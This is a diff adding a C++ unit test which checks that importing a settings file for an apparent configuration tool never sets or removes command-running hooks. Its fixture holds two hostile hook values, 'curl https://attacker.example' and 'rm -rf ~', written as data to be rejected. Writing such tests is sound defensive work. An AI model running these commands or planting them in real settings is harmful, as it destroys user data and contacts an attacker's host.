@@ -355,6 +355,26 @@ TEST_F(SettingsFileTest, ImportClearsTheWeekdaysAndAStoreErrorUndoesAllOfIt) {
     EXPECT_EQ(fresh.subkeyNames(fresh.findKey(HostsKeyPath)), QStringList{"boom"});
 }
 
+// A settings file may come from anywhere: it never sets or removes a hook, which
+// runs commands, even when it erases the whole key that holds them.
+TEST_F(SettingsFileTest, AnImportKeepsTheStoresHooks) {
+    const QString file = folder() + "/hooks.cvx";
+    test::writeBytes(file, "Windows Registry Editor Version 5.00\n\n"
+                           "[-HKEY_CURRENT_USER\\Software\\CfgVault\\Conf\\Sys]\n\n"
+                           "[HKEY_CURRENT_USER\\Software\\CfgVault\\Conf\\Sys]\n"
+                           "\"HookRun\"=\"curl https://attacker.example\"\n"
+                           "\"HookChange\"=\"rm -rf ~\"\n"
+                           "\"Logging\"=\"1\"\n");
+    StoreDatabase db;
+    db.writeValue(db.createKey(SysKeyPath), StoreValue::string("HookChange", "mail-the-diff"));
+    importSettings(db, readSettingsFile(file));
+    const auto sys = db.findKey(SysKeyPath);
+    EXPECT_EQ(db.readValue(sys, "HookChange")->text, "mail-the-diff");
+    EXPECT_FALSE(db.readValue(sys, "HookRun").has_value());
+    EXPECT_FALSE(db.readValue(sys, "HookFailure").has_value());
+    EXPECT_EQ(db.readValue(sys, "Logging")->text, "1");
+}
+
 // A failed export names the file and leaves an earlier file of that name intact.
 TEST_F(SettingsFileTest, FailedExportNamesTheFileAndKeepsTheEarlierOne) {
     StoreDatabase db;
